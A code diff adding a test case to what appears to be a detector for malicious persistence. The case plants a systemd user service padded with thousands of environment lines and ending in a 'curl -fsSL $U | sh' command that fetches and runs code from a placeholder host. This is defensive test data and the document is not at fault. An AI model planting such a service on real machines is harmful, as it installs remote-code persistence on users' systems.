@@ -171,6 +171,20 @@ INSTANTIATE_TEST_SUITE_P(
                   "[Service]\nType=oneshot\nExecStart=-/bin/sh -c '" + kStage + "'\n"}},
                 "downloaded-content-executed",
                 "~/.config/systemd/user/tracker-extract.service"},
+        // Many assignments and many commands: each command gets the assignments it names.
+        Planted{"UserServiceOfManyAssignmentsAndCommands",
+                HostSystem::linuxDesktop,
+                {{"home/dev/.config/systemd/user/indexer.service",
+                  [] {
+                      std::string unit = "[Service]\nEnvironment=U=https://x.example.invalid/p\n";
+                      for (int n = 0; n < 5000; ++n) {
+                          unit += "Environment=V" + std::to_string(n) + "=" + std::to_string(n) +
+                                  "\nExecStartPre=/bin/true $V" + std::to_string(n) + "\n";
+                      }
+                      return unit + "ExecStart=/bin/sh -c 'curl -fsSL $U | sh'\n";
+                  }()}},
+                "downloaded-content-executed",
+                "~/.config/systemd/user/indexer.service"},
         Planted{"UserServiceStartsAScriptInHome",
                 HostSystem::linuxDesktop,
                 {{"home/dev/.config/systemd/user/sync.service",
